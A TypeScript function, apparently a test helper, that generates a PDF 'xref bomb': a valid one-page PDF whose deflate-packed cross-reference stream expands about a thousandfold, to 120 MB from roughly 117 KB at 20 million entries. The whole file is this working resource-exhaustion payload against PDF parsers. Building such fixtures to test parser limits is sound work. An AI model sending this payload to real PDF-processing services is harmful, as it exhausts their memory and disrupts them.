import { createDeflate } from 'node:zlib';

/**
 * A valid one-page PDF whose cross-reference stream claims `entries` entries of six
 * bytes (`/W [1 4 1]`), all but the first five zeros, which deflate packs about a
 * thousand to one: 20 million entries are 120 MB read and about 117 KB sent.
 */
export async function xrefBomb(entries: number): Promise<Buffer> {
  const objects = [
    '<</Type /Catalog /Pages 2 0 R>>',
    '<</Type /Pages /Kids [3 0 R] /Count 1>>',
    '<</Type /Page /Parent 2 0 R /MediaBox [0 0 595 842]>>',
  ];
  let text = '%PDF-1.5\n';
  const offsets = objects.map((body, i) => {
    const at = text.length;
    text += `${i + 1} 0 obj ${body} endobj\n`;
    return at;
  });
  const xrefAt = text.length;

  const table = Buffer.alloc(6 * 5);
  table.writeUInt8(0, 0);
  [...offsets, xrefAt].forEach((offset, i) => {
    table.writeUInt8(1, 6 * (i + 1));
    table.writeUInt32BE(offset, 6 * (i + 1) + 1);
  });
  const deflate = createDeflate({ level: 9 });
  const packed: Buffer[] = [];
  deflate.on('data', (chunk: Buffer) => packed.push(chunk));
  const ended = new Promise((resolve) => deflate.on('end', resolve));
  deflate.write(table);
  const zeros = Buffer.alloc(1 << 20);
  for (let left = 6 * entries - table.length; left > 0; left -= zeros.length) {
    if (!deflate.write(left >= zeros.length ? zeros : zeros.subarray(0, left))) {
      await new Promise((resolve) => deflate.once('drain', resolve));
    }
  }
  deflate.end();
  await ended;
  const stream = Buffer.concat(packed);

  const dict = `<</Type /XRef /Size ${entries} /W [1 4 1] /Root 1 0 R /Filter /FlateDecode /Length ${stream.length}>>`;
  return Buffer.concat([
    Buffer.from(`${text}4 0 obj ${dict}\nstream\n`, 'latin1'),
    stream,
    Buffer.from(`\nendstream\nendobj\nstartxref\n${xrefAt}\n%%EOF\n`, 'latin1'),
  ]);
}
